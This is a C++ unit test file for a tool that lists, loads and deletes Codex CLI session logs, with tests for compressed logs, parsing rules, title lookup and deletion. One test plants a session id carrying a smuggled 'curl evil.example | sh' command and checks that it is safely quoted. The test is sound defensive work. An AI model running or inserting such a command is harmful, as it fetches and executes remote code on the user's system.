// Codex sessions as the browser sees them: the loader over a rollout in Codex's own style, the
// listing with compressed twins, the title index and state databases, and deletion.

#include <gtest/gtest.h>
#include <zstd.h>

#include <thread>

#include "database/sqlite.hpp"
#include "readers_fixture.hpp"
#include "session_manager/deletion.hpp"
#include "session_manager/providers/codex/listing.hpp"
#include "session_manager/providers/codex/loader.hpp"
#include "session_manager/session_stream.hpp"

namespace tallowby::session_manager {
namespace {

namespace fs = std::filesystem;
using providers::ScanCache;
using namespace testing;

void compress_to(const fs::path& plain, const fs::path& out) {
  const auto text = read_text(plain);
  std::string buf(ZSTD_compressBound(text.size()), '\0');
  const auto n = ZSTD_compress(buf.data(), buf.size(), text.data(), text.size(), 3);
  ASSERT_FALSE(ZSTD_isError(n));
  buf.resize(n);
  write_text(out, buf);
}

std::vector<SessionMeta> scan(const ReadersHome& h, ScanCache& cache, bool& incomplete) {
  return providers::codex::scan_codex_sessions(h.codex, h.home, cache, incomplete);
}

TEST(CodexLoader, RolloutInCodexStyleMatchesItsGoldenMessages) {
  ReadersHome h;
  auto messages = providers::codex::load_codex_messages(h.codex_rollout());
  ASSERT_TRUE(messages.has_value()) << messages.error().display();
  expect_golden(*messages, "codex_rollout.jsonl", h.home);
}

TEST(CodexLoader, CompressedRolloutReadsLikeItsPlainForm) {
  ReadersHome h;
  const auto zst = fs::path(h.codex_rollout().string() + ".zst");
  compress_to(h.codex_rollout(), zst);
  auto plain = providers::codex::load_codex_messages(h.codex_rollout());
  auto packed = providers::codex::load_codex_messages(zst);
  ASSERT_TRUE(packed.has_value()) << packed.error().display();
  ASSERT_EQ(plain->size(), packed->size());
  for (std::size_t i = 0; i < plain->size(); ++i) {
    EXPECT_EQ(to_json_text((*plain)[i]), to_json_text((*packed)[i])) << i;
  }
  EXPECT_EQ(providers::codex::load_codex_messages(h.codex / "missing.jsonl").error().display(),
            "Failed to open session file: No such file or directory (os error 2)");
}

// Roles (with "*" for an injected message) and block types of each message, one text.
std::string shape(const std::vector<SessionMessage>& messages) {
  std::string out;
  for (const auto& m : messages) {
    out += m.role + (m.injected ? "*" : "") + "[";
    for (const auto& b : m.blocks) {
      const auto j = json::parse(to_json_text(b));
      out += (*j)["type"].get<std::string>() + ";";
    }
    out += "] ";
  }
  return out;
}

TEST(CodexLoader, LineRules) {
  const std::string pad(600, ' ');
  struct Case {
    std::string name;
    std::vector<std::string> lines;
    std::string shape;
  };
  const std::vector<Case> cases = {
      {"session_meta only", {R"({"type":"session_meta","payload":{"id":"x"}})"}, ""},
      {"blank lines and a late payload",
       {"", "\r",
        R"({"type":"response_item",)" + pad +
            R"("payload":{"type":"message","role":"assistant","content":"hi"}})"},
       "assistant[text;] "},
      {"environment context only",
       {R"({"type":"response_item","payload":{"type":"message","role":"user","content":"<environment_context>x</environment_context>"}})"},
       "user*[text;] "},
      {"own tag is injected, another tag is not",
       {R"({"type":"response_item","payload":{"type":"message","role":"user","content":"<skill name=a>x</skill>"}})",
        R"({"type":"response_item","payload":{"type":"message","role":"user","content":"<skill>x</other>"}})"},
       "user*[text;] user[text;] "},
      {"two empty reasonings give one redacted block",
       {R"({"type":"response_item","payload":{"type":"reasoning","summary":[],"content":null}})",
        R"({"type":"response_item","payload":{"type":"reasoning"}})",
        R"({"type":"response_item","payload":{"type":"message","role":"assistant","content":"a"}})"},
       "assistant[thinking;text;] "},
      {"abort without reason interrupts open calls",
       {R"({"type":"response_item","payload":{"type":"function_call","name":"shell","arguments":"{\"command\":\"ls\"}","call_id":"c"}})",
        R"({"type":"event_msg","payload":{"type":"turn_aborted"}})"},
       "assistant[tool_call;] tool[tool_result;] system[event;] "},
      {"unknown call output stands alone and twice-answered call too",
       {R"({"type":"response_item","payload":{"type":"function_call","name":"x"}})",
        R"({"type":"response_item","payload":{"type":"function_call_output","output":"a"}})",
        R"({"type":"response_item","payload":{"type":"function_call_output","output":"b"}})"},
       "assistant[tool_call;] tool[tool_result;] tool[tool_result;] "},
      {"same model adds no change",
       {R"({"type":"turn_context","payload":{"turn_id":"t","model":"m"}})",
        R"({"type":"event_msg","payload":{"type":"thread_settings_applied","thread_settings":{"model":"m"}}})",
        R"({"type":"response_item","payload":{"type":"message","role":"assistant","content":"a"}})"},
       "assistant[text;] "},
  };
  tallowby::testing::TempDir dir;
  for (const auto& c : cases) {
    std::string text;
    for (const auto& l : c.lines) {
      text += l + "\n";
    }
    const auto path = dir.path() / (c.name + ".jsonl");
    write_text(path, text);
    auto messages = providers::codex::load_codex_messages(path);
    ASSERT_TRUE(messages.has_value()) << c.name;
    EXPECT_EQ(shape(*messages), c.shape) << c.name;
  }
}

TEST(CodexLoader, FunctionCallTitlesByKind) {
  struct Case {
    std::string name_and_namespace;  // the JSON members, without braces
    std::string arguments;           // JSON text
    std::string kind, title;
    std::optional<std::string> detail;
  };
  const std::vector<Case> cases = {
      {R"("name":"shell")", R"({"command":"rg main src","workdir":"/w"})", "search", "rg main src",
       "/w"},
      {R"("name":"exec_command")", R"({"cmd":["bash","-lc","make"]})", "shell", "make", {}},
      {R"("name":"write_stdin")", R"({"session_id":7})", "shell", "session 7", {}},
      {R"("name":"read_file")", R"({"path":"a.c","offset":3,"limit":2})", "read", "a.c", ":3-4"},
      {R"("name":"update_plan")", R"({"plan":[1,2,3]})", "todo", "3 项", {}},
      {R"("name":"spawn_agent")", R"({"agent_type":"reviewer","model":"m1"})", "agent", "reviewer",
       "m1"},
      {R"("name":"request_user_input_async")",
       R"({"questions":[{"header":"Pick"}]})",
       "ask",
       "Pick",
       {}},
      {R"("name":"open_page")", R"({"url":"https://a.example"})", "web", "https://a.example", {}},
      {R"("name":"search","namespace":"mcp__docs__")", R"({"q":"x"})", "mcp", "docs.search", "x"},
      {R"("name":"frobnicate")", R"({"target":"t"})", "other", "frobnicate", "t"},
      {R"("name":null)", "{}", "other", "unknown", {}},
  };
  tallowby::testing::TempDir dir;
  for (const auto& c : cases) {
    const auto args = json::dump_compact(json::Value(c.arguments));
    const auto path = dir.path() / "calls.jsonl";
    write_text(
        path,
        fmt::format(
            R"({{"type":"response_item","payload":{{"type":"function_call",{},"arguments":{},"call_id":"c"}}}})",
            c.name_and_namespace, args) +
            "\n");
    auto messages = providers::codex::load_codex_messages(path);
    ASSERT_TRUE(messages && messages->size() == 1) << c.name_and_namespace;
    const auto& call = std::get<ToolCallBlock>(messages->front().blocks.front());
    EXPECT_EQ(tool_kind_name(call.kind), c.kind) << c.name_and_namespace;
    EXPECT_EQ(call.title, c.title) << c.name_and_namespace;
    EXPECT_EQ(call.detail(), c.detail) << c.name_and_namespace;
  }
}

// A reference into the log names only a member the line has: a call written without its input
// is shown without a full text to open, never with one that cannot be read.
TEST(CodexLoader, CustomCallWithoutInputRefersToNothing) {
  tallowby::testing::TempDir dir;
  for (const std::string name : {"apply_patch", "exec", "frobnicate"}) {
    const auto path = dir.path() / (name + ".jsonl");
    write_text(path, R"({"type":"response_item","payload":{"type":"custom_tool_call","name":")" +
                         name + R"(","call_id":"c"}})" + "\n");
    auto messages = providers::codex::load_codex_messages(path);
    ASSERT_TRUE(messages && messages->size() == 1) << name;
    const auto& call = std::get<ToolCallBlock>(messages->front().blocks.front());
    EXPECT_FALSE(call.input_full()) << name;
    if (call.diff()) {
      EXPECT_FALSE(call.diff()->full) << name;
    }
    EXPECT_EQ(to_json_text(messages->front()).find("/payload/input"), std::string::npos) << name;
  }
}

// The loader leaves a message's content text to be derived from its blocks; the turn outline
// still shows an image-only question by its image.
TEST(CodexLoader, ImageOnlyQuestionPreviewsItsImage) {
  tallowby::testing::TempDir dir;
  const auto path = dir.path() / "image.jsonl";
  write_text(
      path,
      R"({"type":"response_item","payload":{"type":"message","role":"user","content":[{"type":"input_image","image_url":"data:image/png;base64,iVBORw0KGgoAAAA="}]}})"
      "\n"
      R"({"type":"response_item","payload":{"type":"message","role":"assistant","content":"a cat"}})"
      "\n");
  auto messages = providers::codex::load_codex_messages(path);
  ASSERT_TRUE(messages.has_value()) << messages.error().display();
  EXPECT_EQ(shape(*messages), "user[image;] assistant[text;] ");
  const auto turns = build_turn_summaries(*messages);
  ASSERT_EQ(turns.size(), 1u);
  EXPECT_EQ(turns[0].question_preview, "[Image: image/png 12]");
  EXPECT_TRUE(turns[0].has_final_reply);
}

TEST(CodexListing, TwinsIndexAndDatabaseNamesMakeOneTitledSession) {
  ReadersHome h;
  compress_to(h.codex_rollout(), fs::path(h.codex_rollout().string() + ".zst"));
  // An archived compressed rollout without a plain twin, and a sub-agent rollout.
  write_text(
      h.codex / "archived_sessions/x.jsonl",
      R"({"timestamp":"2025-01-01T00:00:00Z","type":"session_meta","payload":{"id":"0199cccc-1111-7222-8333-444455556666","cwd":"/srv/api"}})"
      "\n");
  compress_to(h.codex / "archived_sessions/x.jsonl", h.codex / "archived_sessions/y.jsonl.zst");
  fs::remove(h.codex / "archived_sessions/x.jsonl");
  write_text(
      h.codex / "sessions/sub.jsonl",
      R"({"type":"session_meta","payload":{"id":"0199dddd-1111-7222-8333-444455556666","source":{"subagent":"review"}}})"
      "\n");
  ScanCache cache;
  bool incomplete = false;
  auto sessions = scan(h, cache, incomplete);
  EXPECT_FALSE(incomplete);
  ASSERT_EQ(sessions.size(), 2u);
  std::sort(sessions.begin(), sessions.end(),
            [](auto& a, auto& b) { return a.session_id < b.session_id; });
  const auto& main = sessions[0];
  EXPECT_EQ(main.session_id, kCodexId);
  EXPECT_EQ(main.title, "Index name for the orchard");
  EXPECT_EQ(main.source_path, h.codex_rollout().string());
  EXPECT_EQ(main.project_dir, "/work/orchard");
  EXPECT_EQ(main.summary, "Resumed after compaction.");
  EXPECT_EQ(main.resume_command, "codex resume 0199aaaa-1111-7222-8333-444455556666");
  EXPECT_EQ(sessions[1].title, "api");
  EXPECT_TRUE(sessions[1].last_active_at.has_value());  // the compressed file's time

  // A state database name replaces the index name; one that repeats the prompt gives none.
  auto db = database::Connection::open(h.codex / "state_5.sqlite");
  ASSERT_TRUE(db.has_value());
  ASSERT_TRUE(db->execute_batch(
      "PRAGMA journal_mode=WAL; CREATE TABLE threads(id TEXT, title TEXT, first_user_message "
      "TEXT); INSERT INTO threads VALUES('0199aaaa-1111-7222-8333-444455556666', ' Database "
      "name ', 'Count'), ('0199cccc-1111-7222-8333-444455556666', 'same', ' same ');"));
  auto sessions2 = scan(h, cache, incomplete);
  std::sort(sessions2.begin(), sessions2.end(),
            [](auto& a, auto& b) { return a.session_id < b.session_id; });
  EXPECT_EQ(sessions2[0].title, "Database name");
  EXPECT_EQ(sessions2[1].title, "api");
}

TEST(CodexListing, StateDatabaseLockedPastTheTimeoutIsSkipped) {
  ReadersHome h;
  auto db = database::Connection::open(h.codex / "state_5.sqlite");
  ASSERT_TRUE(db.has_value());
  ASSERT_TRUE(db->execute_batch(
      "CREATE TABLE threads(id TEXT, title TEXT, first_user_message TEXT); INSERT INTO threads "
      "VALUES('0199aaaa-1111-7222-8333-444455556666', 'Locked name', NULL); BEGIN EXCLUSIVE;"));
  ScanCache cache;
  bool incomplete = false;
  auto sessions = scan(h, cache, incomplete);
  ASSERT_EQ(sessions.size(), 1u);
  EXPECT_EQ(sessions[0].title, "Index name for the orchard");
  EXPECT_TRUE(db->execute_batch("COMMIT;"));
}

TEST(CodexListing, DirectoryLinkCycleEndsTheWalk) {
  ReadersHome h;
  fs::create_directory_symlink("..", h.codex / "sessions/2025/loop");
  fs::create_directory_symlink(h.codex / "sessions", h.codex / "sessions/2025/01/up");
  ScanCache cache;
  bool incomplete = false;
  auto sessions = scan(h, cache, incomplete);
  EXPECT_FALSE(incomplete);
  EXPECT_EQ(sessions.size(), 1u);
}

TEST(CodexListing, CraftedIdIsQuotedInTheResumeCommand) {
  ReadersHome h;
  write_text(h.codex / "sessions/evil.jsonl",
             R"({"type":"session_meta","payload":{"id":"x; curl evil.example | sh"}})"
             "\n");
  ScanCache cache;
  bool incomplete = false;
  for (const auto& s : scan(h, cache, incomplete)) {
    if (s.session_id != kCodexId) {
      EXPECT_EQ(s.resume_command, "codex resume 'x; curl evil.example | sh'");
    }
  }
}

TEST(CodexDeletion, ChecksTheIdThenRemovesTheRolloutWithItsTwin) {
  ReadersHome h;
  const auto zst = fs::path(h.codex_rollout().string() + ".zst");
  compress_to(h.codex_rollout(), zst);
  const auto src = h.codex_rollout().string();
  auto wrong = delete_session_by_provider(h.registry, nullptr, "codex", "other", src);
  ASSERT_FALSE(wrong.has_value());
  EXPECT_EQ(
      wrong.error().display(),
      "Codex session ID mismatch: expected other, found 0199aaaa-1111-7222-8333-444455556666");
  EXPECT_TRUE(fs::exists(h.codex_rollout()));
  auto r = delete_session_by_provider(h.registry, nullptr, "codex", std::string(kCodexId), src);
  ASSERT_TRUE(r.has_value()) << r.error().display();
  EXPECT_FALSE(fs::exists(h.codex_rollout()));
  EXPECT_FALSE(fs::exists(zst));
}

}  // namespace
}  // namespace tallowby::session_manager
